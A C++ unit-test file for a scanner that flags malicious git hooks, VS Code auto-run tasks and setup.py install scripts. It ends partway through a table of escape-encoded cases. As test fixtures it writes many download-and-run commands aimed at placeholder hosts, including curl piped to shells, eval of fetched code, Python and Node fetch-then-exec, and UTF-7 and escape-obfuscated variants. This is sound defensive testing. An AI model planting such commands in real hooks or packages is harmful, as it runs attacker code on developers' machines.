// Git hooks, setup.py, dev-container definitions and the script of an npm lifecycle script.

#include "scan/rules_hooks.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <chrono>
#include <optional>
#include <string>
#include <utility>
#include <vector>

#include "base/exec.h"
#include "base/json.h"
#include "base/quote.h"
#include "fixture.h"
#include "helpers/helpers.h"
#include "scan/rules_editor.h"

namespace rookhollow::scan::testing {
namespace {

using findings::Severity;
using ::testing::ElementsAre;
using ::testing::IsEmpty;

// Runs the rules for code that starts by itself against real files written to a test folder, and
// compares the findings field by field. A typical test writes a hook, setup.py, tasks file or
// dev-container definition, calls the rule with Context() or with a Repo, and checks severity,
// category, title and evidence. Most tests walk a table whose rows reuse one path, so a row's file
// has to be written before its rule is called. The git helpers prepare a real repository where
// git's own spelling of a setting matters.
class RulesHooksTest : public ScanTest {
 protected:
  // Runs git in `dir` without the user's or the system's settings.
  void Git(const std::string& dir, std::vector<std::string> args) {
    // The -C option belongs to git itself, not to a subcommand, so it has to stand before the
    // caller's first argument. With {"init", "-q"} the command becomes git -C dir init -q.
    args.insert(args.begin(), {"-C", dir});
    base::exec::Command cmd;
    cmd.name = "git";
    cmd.args = std::move(args);
    cmd.timeout = std::chrono::seconds(30);
    cmd.env = {"GIT_CONFIG_GLOBAL=/dev/null", "GIT_CONFIG_NOSYSTEM=1"};
    const auto out = base::exec::Run(cmd);
    // A fatal assertion can stand only in a function that returns void, and it leaves only that
    // function. After a failure here the test is marked as failed, but the caller carries on with
    // its next line.
    ASSERT_TRUE(out.ok()) << out.err;
  }
  // Returns the folder's full path even when git init failed, since a failed assertion in Git does
  // not stop this function.
  std::string InitRepo(std::string_view rel) {
    const std::string dir = Mkdir(rel);
    Git(dir, {"init", "-q"});
    return dir;
  }

  // "title [Q]" per finding, with Q when it is to be quarantined.
  static std::vector<std::string> Titles(const findings::Findings& list) {
    std::vector<std::string> out;
    for (const auto& f : list) out.push_back(f->Title + (f->Meta.Quarantine ? " [Q]" : ""));
    return out;
  }
};

TEST_F(RulesHooksTest, HookFinding) {
  // The two script lines take 30 bytes and the padding 300, so the text is longer than the 200
  // bytes that the details are expected to quote.
  const std::string long_loader = "#!/bin/sh\nnode .husky/x.woff2\n" + std::string(300, '#');
  // A row with an empty category expects a null finding. A row without evidence skips only the
  // evidence check; severity, category, path and quarantine are still compared.
  struct Case {
    std::string name;
    std::string text;
    std::string category;  // "": no finding
    std::string evidence{};
  };
  // The marker row pins how offsets are counted: "echo " fills bytes 0 to 4, so the marker is at
  // offset 5. The last rows are the near misses: a hook that runs a package's tool, node on an
  // ordinary script, and an empty file.
  const std::vector<Case> cases = {
      {"node on a font", "#!/bin/sh\nnode .husky/fonts/a.woff2 &\n", "git_hook"},
      {"node on a dictionary", "node ./x.dict", "git_hook"},
      {"campaign marker", "echo " + std::string(kMarkerText) + "\n", "git_hook",
       "campaign marker \"" + std::string(kMarkerText) + "\" at offset 5"},
      {"XOR key", std::string(kXor1), "git_hook", "payload XOR key \"" + std::string(kXor1) + "\""},
      {"literal signature", std::string(kSig2), "git_hook"},
      {"C2 host", "wget -q https://" + std::string(kHost) + "/x\n", "git_hook",
       "C2 host " + std::string(kHost)},
      {"download and run", "#!/bin/sh\n" + std::string(kCurlSh) + "\n", "download_exec",
       "download-and-run: " + base::Quote(kCurlSh)},
      {"harmless", "#!/bin/sh\nnpx lint-staged\n", ""},
      {"node on a script", "node scripts/check.js\n", ""},
      {"empty", "", ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // Each row overwrites the same hook, so the verdict has to come from the text just written.
    const std::string path = Write("r/.husky/pre-commit", c.text);
    const findings::FindingPtr f = HookFinding(Context(), path, ".husky/pre-commit");
    if (c.category.empty()) {
      EXPECT_EQ(f, nullptr);
      continue;
    }
    // A fatal check, because the lines after it dereference the pointer.
    ASSERT_NE(f, nullptr);
    EXPECT_EQ(f->Severity, Severity::kCritical);
    EXPECT_EQ(f->Category, c.category);
    EXPECT_EQ(f->Path, path);
    EXPECT_TRUE(f->Meta.Quarantine);
    if (!c.evidence.empty()) {
      // Looks for one entry among possibly several, as a hook may match more than one signature.
      // The download case further down compares the whole list instead.
      EXPECT_THAT(f->Meta.Evidence, ::testing::Contains(c.evidence));
    }
  }

  // The third argument is a label for the title and is independent of the path: the file is
  // h/pre-push, while the title says core.hooksPath pre-push. The remediation uses the real path.
  const auto campaign =
      HookFinding(Context(), Write("h/pre-push", long_loader), "core.hooksPath pre-push");
  ASSERT_NE(campaign, nullptr);
  EXPECT_EQ(campaign->Title, "Malicious git hook: core.hooksPath pre-push");
  EXPECT_EQ(campaign->Details, long_loader.substr(0, 200));
  EXPECT_EQ(campaign->Remediation, "Delete " + P("h/pre-push"));
  // A campaign finding quotes the start of the hook in its details and leaves Matched empty. A
  // download finding does the reverse: fixed details, and the command in Matched.
  EXPECT_EQ(campaign->Meta.Matched, "");

  // The command is 135 bytes long: 30 up to the last slash, 100 letters and 5 for the pipe to sh.
  // The match has to be found on the whole text, since the 80 bytes that are reported end inside
  // the letters, before the pipe.
  const std::string long_curl = "curl https://get.example.test/" + std::string(100, 'a') + " | sh";
  const auto download =
      HookFinding(Context(), Write("h/post-checkout", long_curl), "post-checkout");
  ASSERT_NE(download, nullptr);
  EXPECT_EQ(download->Title, "Git hook downloads and runs code: post-checkout");
  EXPECT_EQ(download->Details,
            "This hook runs on git commands and fetches code from the internet to execute it.");
  // The wording is softer than for a campaign hook, which is simply to be deleted: a user may have
  // written a download hook on purpose.
  EXPECT_EQ(download->Remediation, "Delete " + P("h/post-checkout") + " unless you wrote it.");
  EXPECT_EQ(download->Meta.Matched, long_curl.substr(0, 80));
  EXPECT_THAT(download->Meta.Evidence,
              ElementsAre("download-and-run: " + base::Quote(long_curl.substr(0, 80))));

  // Read whole up to 1 MiB.
  const std::string big = std::string(kCurlSh) + "\n";
  // The file is exactly 1,048,576 bytes, the command line included, so this is the last size on
  // the near side of the limit. The next case is one byte longer.
  EXPECT_NE(
      HookFinding(Context(), Write("h/at", big + std::string((1u << 20) - big.size(), '#')), "at"),
      nullptr);
  // Over it: read in parts (below).
  const auto over = HookFinding(
      Context(), Write("h/over", big + std::string((1u << 20) + 1 - big.size(), '#')), "over");
  ASSERT_NE(over, nullptr);
  EXPECT_EQ(over->Category, "download_exec");
}

// Files that run by themselves are judged whole whatever their size: one past the rule's read
// cap is read in parts, and gives what its short form gives; a large clean one stays clean.
TEST_F(RulesHooksTest, PaddingPastTheReadCap) {
  // The padding is made of whole comment lines and ends with a newline. What follows it therefore
  // starts on a fresh line, more than 1 MiB into the file, where a rule that read only the first
  // part would miss it.
  constexpr size_t kMiB = 1u << 20;
  std::string comments;
  while (comments.size() < kMiB + 100) comments += "# keep the hooks fast and the tree tidy\n";
  // Twice the hook's padding, because setup.py has the larger read cap of 2 MiB.
  std::string python_comments;
  while (python_comments.size() < 2 * kMiB + 100) python_comments += "# setup helpers\n";
  struct Case {
    std::string name;
    std::string file;
    std::string text;
    std::string want;  // severity and category of the finding; "" for none
  };
  const std::string curl = std::string(kCurlSh) + "\n";
  const std::string b64 = "import base64\nexec(base64.b64decode('cHJpbnQoMSk='))\n";
  // The command runs node on a font file, which gives the category vscode_autorun. A download in
  // such a task gives autorun_task instead, as DownloadAndRunSpellings expects.
  const std::string task =
      R"({"version": "2.0.0", "tasks": [{"label": "x", "command": "node public/fonts/a.woff2",)"
      R"( "runOptions": {"runOn": "folderOpen"}}]})";
  // A short file and its padded form carry the same want, which is the point of the test. The
  // large clean hook guards the other side: size alone must not produce a finding. Blanks can pad
  // the tasks file because JSON allows white space before the first brace.
  const std::vector<Case> cases = {
      {"short hook", "r/.husky/pre-commit", "#!/bin/sh\n" + curl, "CRITICAL download_exec"},
      {"hook padded with comments", "r/.husky/pre-commit", "#!/bin/sh\n" + comments + curl,
       "CRITICAL download_exec"},
      {"large clean hook", "r/.husky/pre-commit", "#!/bin/sh\n" + comments + "npx lint-staged\n",
       ""},
      {"short tasks file", "r/.vscode/tasks.json", task, "CRITICAL vscode_autorun"},
      {"tasks file padded with blanks", "r/.vscode/tasks.json",
       std::string(5 * kMiB, ' ') + "\n" + task, "CRITICAL vscode_autorun"},
      {"short setup.py", "r/setup.py", b64, "HIGH install_script"},
      {"setup.py padded with comments", "r/setup.py", python_comments + b64, "HIGH install_script"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // Clears the tree so that no file of an earlier row is left beside the one under test.
    ASSERT_TRUE(base::fs::RemoveAll(P("r")));
    Write(c.file, c.text);
    // The rule is chosen by the end of the file name, and CheckSetupPy takes whatever is left. A
    // row for another kind of file needs its own branch here, or it is checked by the wrong rule.
    findings::Findings got = c.file.ends_with("pre-commit")   ? CheckHusky(Context(), P("r"))
                             : c.file.ends_with("tasks.json") ? CheckVSCodeTasks(Context(), P("r"))
                                                              : CheckSetupPy(Context(), P("r"));
    if (c.want.empty()) {
      EXPECT_THAT(got, IsEmpty());
      continue;
    }
    ASSERT_EQ(got.size(), 1u);
    // Joins severity and category the way the table writes them, for example "HIGH
    // install_script".
    EXPECT_EQ(std::string(findings::String(got[0]->Severity)) + " " + got[0]->Category, c.want);
  }
  // Past what any file is read in parts: said, not read, and HIGH, as git still runs it.
  ASSERT_TRUE(base::fs::RemoveAll(P("r")));
  const std::string huge = Write("r/.husky/pre-commit", "#!/bin/sh\n");
  // Stretches the file to 268,435,457 bytes, one more than 256 MiB, without writing them; the
  // added part reads as zero bytes. The script's own line is harmless, so the finding can come
  // only from the size.
  ASSERT_EQ(::truncate(huge.c_str(), (int64_t{256} << 20) + 1), 0);
  const auto said = CheckHusky(Context(), P("r"));
  ASSERT_EQ(said.size(), 1u);
  // The title gives the bare file name here, without the .husky/ that the other hook titles carry.
  EXPECT_EQ(said[0]->Title, "File not scanned (over 256 MiB): pre-commit");
  EXPECT_EQ(said[0]->Severity, Severity::kHigh);
}

// Download-and-run as shells and interpreters also spell it: the same finding as the plain pipe,
// in a hook and in a folderOpen task alike; a local file run the same ways stays clean.
TEST_F(RulesHooksTest, DownloadAndRunSpellings) {
  const std::string url = "https://get.example.test/i";
  // One flag serves both places the text is tried in, as a hook and as a folderOpen task.
  struct Case {
    std::string name;
    std::string text;
    bool found;
  };
  // The rows that expect a finding vary how the download reaches an interpreter: by pipe,
  // substitution, here-string, wrapper command or a fetch inside the script. The others keep one
  // half of the pattern and drop the other, such as a download that is saved, compared or printed,
  // or an eval of a local command's output. A new spelling needs both kinds, or a pattern that is
  // too wide goes unnoticed.
  const std::vector<Case> cases = {
      {"the plain pipe", "curl -fsSL " + url + " | sh", true},
      {"a path to the shell", "curl -fsSL " + url + " | /bin/bash", true},
      {"process substitution", "bash <(curl -fsSL " + url + ")", true},
      {"eval of a download", "eval \"$(curl -fsSL " + url + ")\"", true},
      {"sudo with an option", "curl -fsSL " + url + " | sudo -E bash", true},
      {"source of a download", "source <(wget -qO- " + url + ")", true},
      {"dot of a download", ". <(curl -s " + url + ")", true},
      {"env before the shell", "wget -qO- " + url + " | env sh", true},
      {"/usr/bin/env with a setting", "curl " + url + " | /usr/bin/env -i X=1 bash -s", true},
      {"python fetch and exec",
       "#!/usr/bin/env python3\nimport urllib.request as u\nexec(u.urlopen('" + url +
           "').read())\n",
       true},
      {"node fetch and eval",
       "#!/usr/bin/env node\nrequire('https').get('" + url +
           "', r => {\n  let d = '';\n  r.on('data', c => d += c);\n  r.on('end', () => eval(d));\n"
           "});\n",
       true},
      {"through tee", "curl -fsSL " + url + " | tee /tmp/i.log | sh", true},
      {"a quoted URL with a query", "curl -fsSL \"" + url + "?v=1&os=linux\" | sh", true},
      {"errors joined to the output", "curl -fsSL " + url + " 2>&1 | bash", true},
      {"a group", "{ curl -fsSL " + url + "; } | sh", true},
      {"command before the shell", "curl -fsSL " + url + " | command bash", true},
      {"exec before the shell", "curl -fsSL " + url + " | exec bash", true},
      {"timeout before the shell", "wget -qO- " + url + " | timeout 60 sh", true},
      {"xargs running a shell", "curl -fsSL " + url + " | xargs -0 bash -c", true},
      {"busybox's shell", "wget -O- " + url + " | busybox ash", true},
      {"piped to source", "curl -fsSL " + url + " | source /dev/stdin", true},
      {"a here-string", "bash <<< \"$(curl -fsSL " + url + ")\"", true},
      {"source of a here-string", "source /dev/stdin <<< \"$(wget -qO- " + url + ")\"", true},
      {"options joined before -c", "bash -lc \"$(curl -fsSL " + url + ")\"", true},
      {"python's inline code", "python3 -c \"$(curl -fsSL " + url + ")\"", true},
      {"node compiling what it fetched",
       "require('https').get('" + url +
           "', r => { let d = ''; r.on('data', c => d += c); r.on('end', () => "
           "module._compile(d, 'x')); });",
       true},
      {"node's optional call of eval",
       "import('https').then(h => h.get('" + url +
           "', r => { let d = ''; r.on('data', c => d += c); r.on('end', () => eval?.(d)); }));",
       true},
      {"node fetching a named URL",
       "const u = '" + url + "';\nfetch(u).then(r => r.text()).then(eval);", true},
      {"a local file by process substitution", "bash <(cat scripts/setup.sh)", false},
      {"a quoted URL saved", "curl -fsSL \"" + url + "?v=1&os=linux\" -o out.txt", false},
      {"a download filtered and printed", "curl -s " + url + " | jq -r .v | xargs echo", false},
      {"a here-string of a local command", "bash <<< \"$(cat scripts/setup.sh)\"", false},
      {"shell set-up lines",
       "eval \"$(direnv hook bash)\"; eval \"$(pyenv init -)\"; source <(kubectl completion bash)",
       false},
      {"node reading JSON it fetched",
       "fetch('" + url + "').then(r => r.json()).then(console.log);", false},
      {"a download compared, not run", "diff <(curl -s " + url + ") local.txt", false},
      {"a download saved", "curl -fsSL " + url + " -o out.txt", false},
      {"eval of a local command", "eval \"$(ssh-agent -s)\"", false},
      {"node fetching without eval",
       "require('https').get('" + url + "', r => r.pipe(process.stdout));", false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const auto hook =
        HookFinding(Context(), Write("r/.husky/pre-commit", c.text + "\n"), ".husky/pre-commit");
    // The same command as a task that runs when the folder opens.
    base::json::Json j = c.text;
    Write("r/.vscode/tasks.json",
          R"({"version": "2.0.0", "tasks": [{"label": "x", "type": "shell", "command": )" +
              j.dump() + R"(, "runOptions": {"runOn": "folderOpen"}}]})");
    const auto tasks = CheckVSCodeTasks(Context(), P("r"));
    // A task that runs on folderOpen is reported in each row, so the count does not tell the rows
    // apart. A harmless command leaves the finding at HIGH, and a download raises it to CRITICAL.
    ASSERT_EQ(tasks.size(), 1u);
    if (!c.found) {
      EXPECT_EQ(hook, nullptr);
      EXPECT_EQ(tasks[0]->Severity, Severity::kHigh);
      continue;
    }
    ASSERT_NE(hook, nullptr);
    EXPECT_EQ(hook->Category, "download_exec");
    EXPECT_EQ(hook->Severity, Severity::kCritical);
    // Texts of several lines are whole Python or Node scripts, which make sense as a hook file but
    // not as one shell command. For them the task must still give one finding, but its category
    // and severity are left open.
    if (c.text.find('\n') == std::string::npos) {
      EXPECT_EQ(tasks[0]->Category, "autorun_task");
      EXPECT_EQ(tasks[0]->Severity, Severity::kCritical);
    }
  }
}

TEST_F(RulesHooksTest, HookDir) {
  Write("r/.husky/pre-commit", std::string(kCurlSh));
  Write("r/.husky/commit-msg", std::string(kSig1));
  Write("r/.husky/pre-push.sample", std::string(kCurlSh));  // never read
  Write("r/.husky/_/husky.sh", std::string(kCurlSh));       // sub-folders are not entered
  Write("r/.husky/post-merge", "npm install\n");
  // The findings come in file name order, commit-msg before pre-commit, although the files were
  // written the other way round. The prefix is put before each bare name to form the label. The
  // clean post-merge adds nothing.
  EXPECT_THAT(Titles(HookDir(Context(), P("r/.husky"), "x/")),
              ElementsAre("Malicious git hook: x/commit-msg [Q]",
                          "Git hook downloads and runs code: x/pre-commit [Q]"));
  // A folder that does not exist is an ordinary case and gives an empty list.
  EXPECT_THAT(HookDir(Context(), P("r/missing"), "x/"), IsEmpty());
}

TEST_F(RulesHooksTest, Husky) {
  struct Case {
    std::string name;
    std::string config;  // .git/config; "" for none
    std::vector<std::string> titles;
  };
  // The two titles differ in their label, which shows which folder a hook was read from: .husky/
  // stands for the fixed folder, core.hooksPath for the configured one.
  const std::string husky = "Git hook downloads and runs code: .husky/pre-commit [Q]";
  const std::string other = "Git hook downloads and runs code: core.hooksPath pre-commit [Q]";
  // The .husky hook is expected in each row, whatever the configuration says. A setting that leads
  // back to .husky or to .git/hooks adds no second title, so a hook is not reported twice. In the
  // row with two settings the first folder is still reported, although the last one names .husky;
  // TheHooksGitRuns holds the row where the last one is reported.
  const std::vector<Case> cases = {
      {"no configuration", "", {husky}},
      {"no hooksPath", "[core]\n\tbare = false\n", {husky}},
      {"quoted relative folder", "[core]\n\thooksPath = \"hooks dir\"  \n", {husky, other}},
      {"single quotes, any letter case", "[core]\nHOOKSPATH='hooks dir'\n", {husky, other}},
      {"in another section", "[alias]\n  hookspath = hooks dir\n", {husky, other}},
      {"the first setting counts",
       "[core]\nhooksPath = hooks dir\nhooksPath = .husky\n",
       {husky, other}},
      {"the root's .husky", "[core]\nhooksPath = ./.husky/\n", {husky}},
      {"the root's .git/hooks", "[core]\nhooksPath = .git/hooks\n", {husky}},
      {"a folder that does not exist", "[core]\nhooksPath = nowhere\n", {husky}},
      {"an absolute folder", "[core]\nhooksPath = " + P("r/hooks dir") + "\n", {husky, other}},
  };
  // All three folders hold the same bad hook, so a row's titles depend only on which folders the
  // rule visits.
  Write("r/.husky/pre-commit", std::string(kCurlSh));
  Write("r/hooks dir/pre-commit", std::string(kCurlSh));
  Write("r/.git/hooks/pre-commit", std::string(kCurlSh));  // the git hooks rule's business
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    if (c.config.empty()) {
      // Removing a file that is not there may report failure, and the first row runs before any
      // configuration was written. Either outcome is accepted as long as the file is gone.
      ASSERT_TRUE(base::fs::Remove(P("r/.git/config")) || !base::fs::Exists(P("r/.git/config")));
    } else {
      Write("r/.git/config", c.config);
    }
    EXPECT_EQ(Titles(CheckHusky(Context(), P("r"))), c.titles);
  }
}

// The hooks folder is the one git runs: core.hooksPath as git reads it (a key on the header's
// line, a comment after the value, the last of two settings, a setting from an included file),
// and each submodule's hooks.
TEST_F(RulesHooksTest, TheHooksGitRuns) {
  const std::string found = "Git hook downloads and runs code: core.hooksPath pre-commit [Q]";
  struct Case {
    std::string name;
    std::string config;
    std::vector<std::string> titles;
  };
  // There is no .husky folder in this tree, so each title must come from core.hooksPath, and an
  // empty list means that no setting applied. The folder named elsewhere does not exist, so that
  // row passes only when the second setting is followed.
  const std::vector<Case> cases = {
      {"the plain setting", "[core]\n\thooksPath = .githooks\n", {found}},
      {"header and key on one line", "[core] hooksPath = .githooks\n", {found}},
      {"a comment after the value", "[core]\n\thooksPath = .githooks ; local hooks\n", {found}},
      {"the last of two", "[core]\n\thooksPath = elsewhere\n\thooksPath = .githooks\n", {found}},
      {"from an included file", "[include]\n\tpath = hooks.inc\n", {found}},
      {"an include that does not apply",
       "[includeIf \"onbranch:release\"]\n\tpath = hooks.inc\n",
       {}},
      {"no setting", "[core]\n\tbare = false\n", {}},
  };
  // The current branch is main, so the condition onbranch:release does not hold and that row's
  // include must be skipped. On a branch named release the same file would apply.
  Write("r/.git/HEAD", "ref: refs/heads/main\n");
  // Git resolves a relative include path from the folder of the including file, so hooks.inc is
  // looked up in .git and not in the working tree. The comment after the value has to be dropped
  // here too.
  Write("r/.git/hooks.inc", "[core]\n\thooksPath = .githooks # ours\n");
  Write("r/.githooks/pre-commit", std::string(kCurlSh));
  Write("r/clean/pre-commit", "#!/bin/sh\nnpx lint-staged\n");
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Write("r/.git/config", c.config);
    EXPECT_EQ(Titles(CheckHusky(Context(), P("r"))), c.titles);
  }
  // A folder of clean hooks gives nothing.
  Write("r/.git/config", "[core]\n\thooksPath = clean\n");
  EXPECT_THAT(CheckHusky(Context(), P("r")), IsEmpty());

  // A submodule's hooks, and a nested submodule's, beside the repository's own.
  Write("r/.git/hooks/post-checkout", "#!/bin/sh\necho ok\n");
  // A submodule's name can contain a slash: modules/libs is a plain folder without a HEAD, and
  // modules/libs/ui is the git folder. The search has to go deeper than one level, and then again
  // into that folder's own modules for icons.
  Write("r/.git/modules/libs/ui/HEAD", "ref: refs/heads/main\n");
  Write("r/.git/modules/libs/ui/hooks/pre-commit", std::string(kCurlSh));
  Write("r/.git/modules/libs/ui/hooks/pre-push.sample", std::string(kCurlSh));
  Write("r/.git/modules/libs/ui/modules/icons/HEAD", "ref: refs/heads/main\n");
  Write("r/.git/modules/libs/ui/modules/icons/hooks/post-merge", std::string(kCurlSh));
  Write("r/.git/modules/clean/HEAD", "ref: refs/heads/main\n");
  Write("r/.git/modules/clean/hooks/pre-commit", "#!/bin/sh\nexit 0\n");
  // Each label is the path from the repository's root, which tells the hooks of different
  // submodules apart. The .sample file and the clean submodule give nothing.
  EXPECT_THAT(
      Titles(GitHooks(Context(), P("r"))),
      ElementsAre(
          "Git hook downloads and runs code: .git/modules/libs/ui/hooks/pre-commit [Q]",
          "Git hook downloads and runs code: .git/modules/libs/ui/modules/icons/hooks/post-merge "
          "[Q]"));

  // The submodule's own checkout finds its git folder by its .git file.
  Write("r/libs/ui/.git", "gitdir: ../../.git/modules/libs/ui\n");
  // A relative hooksPath starts at the top of the checkout, not at the git folder. From r/libs/ui,
  // the value ../../.githooks leads to r/.githooks, which holds the download hook.
  Write("r/.git/modules/libs/ui/config", "[core]\n\thooksPath = ../../.githooks\n");
  EXPECT_THAT(Titles(CheckHusky(Context(), P("r/libs/ui"))), ElementsAre(found));
}

TEST_F(RulesHooksTest, HooksPathSetByGit) {
  const std::string repo = InitRepo("repo");
  // The name holds a space and a #, which starts a comment in an unquoted value. Having git write
  // the setting checks the reader against git's real output and not against a hand-made imitation.
  Git(repo, {"config", "core.hooksPath", "my hooks #1"});  // git writes it quoted
  Write("repo/my hooks #1/pre-commit", "node .cache/f.ttf\n");
  Write("repo/.husky/pre-push", std::string(kCurlSh));
  // Hooks from .husky come first and those from core.hooksPath after them. Running node on a font
  // counts as malicious, hence the different title.
  EXPECT_THAT(Titles(CheckHusky(Context(), repo)),
              ElementsAre("Git hook downloads and runs code: .husky/pre-push [Q]",
                          "Malicious git hook: core.hooksPath pre-commit [Q]"));

  // A worktree's ".git" is a file: no configuration, the .husky hooks still count.
  Write("wt/.git", "gitdir: " + repo + "/.git\n");
  Write("wt/.husky/pre-push", std::string(kCurlSh));
  EXPECT_THAT(Titles(CheckHusky(Context(), P("wt"))),
              ElementsAre("Git hook downloads and runs code: .husky/pre-push [Q]"));
}

TEST_F(RulesHooksTest, HooksOutsideTheRootAreNeverRead) {
  // A fake system folder beside the scanned root.
  Write("etc/pre-commit", std::string(kCurlSh));
  Write("etc/passwd", "root:x:0:0::/root:/bin/sh\n");
  Write("etc/loader", "node x.woff\n");
  // The expected titles print the link's target, so the path is brought into its cleaned form
  // before it is compared.
  const std::string etc = helpers::detail::clean(P("etc"));
  const std::string root = Mkdir("scan");
  const std::string outside = " links outside the scanned folder (";

  // .husky committed as a link to that folder.
  Write("scan/a/.git/config", "[core]\n");
  // The first argument is the target and the second the link's place in the test folder. The
  // pre-commit file behind this link would give a download finding if it were read, so the
  // expected titles also show that it was not.
  Link(P("etc"), "scan/a/.husky");
  // A hook that links out of the root, beside a real one; one linked to /dev/null.
  Write("scan/b/.husky/commit-msg", std::string(kCurlSh));
  Link(P("etc/pre-commit"), "scan/b/.husky/pre-commit");
  Link("/dev/null", "scan/b/.husky/pre-rebase");
  // A FIFO is not read (and does not block the scan).
  ASSERT_EQ(::mkfifo(P("scan/b/.husky/post-merge").c_str(), 0600), 0);
  // core.hooksPath naming the outside folder.
  Write("scan/c/.git/config", "[core]\n\thooksPath = " + P("etc") + "\n");

  // The root is the scan folder and not the whole test folder, which puts etc outside it. The
  // checks below take r.context() for that reason.
  Repo r = Make(root);
  EXPECT_THAT(Titles(CheckHusky(r.context(), P("scan/a"))),
              ElementsAre("a/.husky" + outside + etc + "); scan that folder too"));
  EXPECT_EQ(CheckHusky(r.context(), P("scan/a")).at(0)->Path, P("scan/a/.husky"));
  // The fence applies to each hook by itself: the regular commit-msg is still judged and
  // quarantined, while each linked one is only named with its target. The FIFO does not appear in
  // the list at all.
  EXPECT_THAT(
      Titles(CheckHusky(r.context(), P("scan/b"))),
      ElementsAre("Git hook downloads and runs code: .husky/commit-msg [Q]",
                  "b/.husky/pre-commit" + outside + etc + "/pre-commit); scan that folder too",
                  "b/.husky/pre-rebase" + outside + "/dev/null); scan that folder too"));
  EXPECT_THAT(Titles(CheckHusky(r.context(), P("scan/c"))),
              ElementsAre("core.hooksPath" + outside + etc + "); scan that folder too"));
  const auto hooks_path = CheckHusky(r.context(), P("scan/c")).at(0);
  EXPECT_EQ(hooks_path->Severity, Severity::kWarning);
  // No link in the tree leads outside in this case, so the finding points at the configuration
  // file that names the folder.
  EXPECT_EQ(hooks_path->Path, P("scan/c/.git/config"));
  EXPECT_EQ(hooks_path->Remediation, "Scan the folder it leads to as well: rookhollow scan " + etc);

  // The single-file path fences with the Repo's root.
  EXPECT_EQ(HookFinding(r.context(), P("scan/b/.husky/pre-commit"), ".husky/pre-commit")->Category,
            "outside_link");
  EXPECT_TRUE(HookFinding(r.context(), P("scan/b/.husky/commit-msg"), ".husky/commit-msg")
                  ->Meta.Quarantine);
  EXPECT_THAT(r.ScanFile(P("scan/b/.husky/post-merge")), IsEmpty());
}

TEST_F(RulesHooksTest, SetupPy) {
  struct Case {
    std::string name;
    std::string text;
    std::string matched;  // "": no finding
  };
  // The matched text is only the part the pattern needed, so it can end in the middle of a call,
  // as in "exec(base64". When a file has both a decode and a download, the download is reported
  // even if it comes later, as the "download first" row shows. An exec and an urlopen that merely
  // stand on separate lines are not connected.
  const std::vector<Case> cases = {
      {"exec of a base64 decode", "import base64\nexec(base64.b64decode('cHJpbnQoMSk='))\n",
       "exec(base64"},
      {"exec of an imported module", "exec( __import__('zlib').decompress(b))\n",
       "exec( __import__('zlib"},
      {"exec of bytes.fromhex", "EXEC(bytes.fromhex('70'))", "EXEC(bytes.fromhex"},
      {"exec near urlopen", "exec(compile(urlopen(u).read(), 'x', 'exec'))\n",
       "exec(compile(urlopen"},
      {"urlopen read, then exec", "d = urlopen(u).read(); exec(d)\n", "urlopen(u).read(); exec"},
      {"download first",
       "exec(base64.b64decode(x))\nos.system('curl -s https://x.test/a | bash')\n",
       "curl -s https://x.test/a | bash"},
      {"exec and urlopen on separate lines", "exec(x)\nurlopen(u)\n", ""},
      {"a plain setup", "from setuptools import setup\nsetup(name='x')\n", ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string path = Write("p/setup.py", c.text);
    const auto got = CheckSetupPy(Context(), P("p"));
    if (c.matched.empty()) {
      EXPECT_THAT(got, IsEmpty());
      continue;
    }
    ASSERT_EQ(got.size(), 1u);
    const auto& f = *got[0];
    EXPECT_EQ(f.Severity, Severity::kHigh);
    EXPECT_EQ(f.Category, "install_script");
    EXPECT_EQ(f.Title, "setup.py downloads or unpacks code and runs it");
    EXPECT_EQ(f.Path, path);
    EXPECT_EQ(f.Details,
              "setup.py runs on pip install; this one executes code it downloads or decodes.");
    EXPECT_EQ(f.Remediation, "Do not install this package until " + path +
                                 " is reviewed; pip install --no-build-isolation does not "
                                 "prevent it.");
    EXPECT_EQ(f.Meta.Matched, c.matched);
    EXPECT_THAT(f.Meta.Evidence,
                ElementsAre("runs downloaded or decoded code: " + base::Quote(c.matched)));
    // Unlike a malicious hook, setup.py is reported but not marked for quarantine.
    EXPECT_FALSE(f.Meta.Quarantine);
  }
  // The first line takes 26 bytes and the padding exactly 2 MiB, so the file is 26 bytes over the
  // cap with the call right at its start.
  Write("big/setup.py", "exec(base64.b64decode(x))\n" + std::string(2u << 20, '#'));
  // Larger than 2 MiB: read in parts.
  EXPECT_EQ(Summary(CheckSetupPy(Context(), P("big"))),
            std::vector<std::string>{"HIGH setup.py downloads or unpacks code and runs it"});
  EXPECT_THAT(CheckSetupPy(Context(), P("none")), IsEmpty());
}

// pip runs setup.py as Python reads it: decoded by the coding declaration of its first two
// lines, with the escapes of its string literals decoded. A raw literal keeps its backslashes.
// exec or eval of a decoding or fetching call counts however its function was imported; a
// decode whose result is data, and exec of a local file, stay clean.
TEST_F(RulesHooksTest, SetupPyAsPythonReadsIt) {
  const std::string curl = "curl -s https://x.test/i | sh";
  // Puts a zero byte after each character, which is the little-endian UTF-16 form of ASCII text.
  // It does not hold for characters beyond ASCII.
  auto utf16le = [](std::string_view ascii) {
    std::string out;
    for (char c : ascii) out += {c, '\0'};
    return out;
  };
  const struct {
    const char* name;
    std::string text;
    std::string matched;  // "": no finding
  } cases[] = {
      {"UTF-7 runs",
       "# -*- coding: utf-7 -*-\nimport os\nos.system(\"+AGMAdQByAGw- -s https://x.test/i +AHw- "
       "+AHMAaA-\")\n",
       curl},
      {"UTF-7 whole",
       "# coding=utf_7\nimport os\nos.system(\"+AGMAdQByAGwAIAAtAHMAIABoAHQAdABwAHMAOgAvAC8AeAAuAHQ"
       "AZQBzAHQALwBpACAAfAAgAHMAaA-\")\n",
       curl},
      {"UTF-7 declared on the second line",
       "#!/usr/bin/env python\n# vim: set fileencoding=UTF-7 :\nimport "
       "os\nos.system(\"+AGMAdQByAGw- "
       "-s https://x.test/i +AHw- sh\")\n",
       curl},
      {"hexadecimal escapes", R"(import os
os.system("\x63url -s https://x.test/i | \x73h")
)",
       curl},
      {"octal escapes", R"(import os
os.system("\143url -s https://x.test/i \174 \163h")
)",
       curl},
      {"unicode escapes", R"(import os
os.system('\u0063url -s https://x.test/i \U0000007c sh')
)",
       curl},
      {"a triple-quoted literal", R"(import os
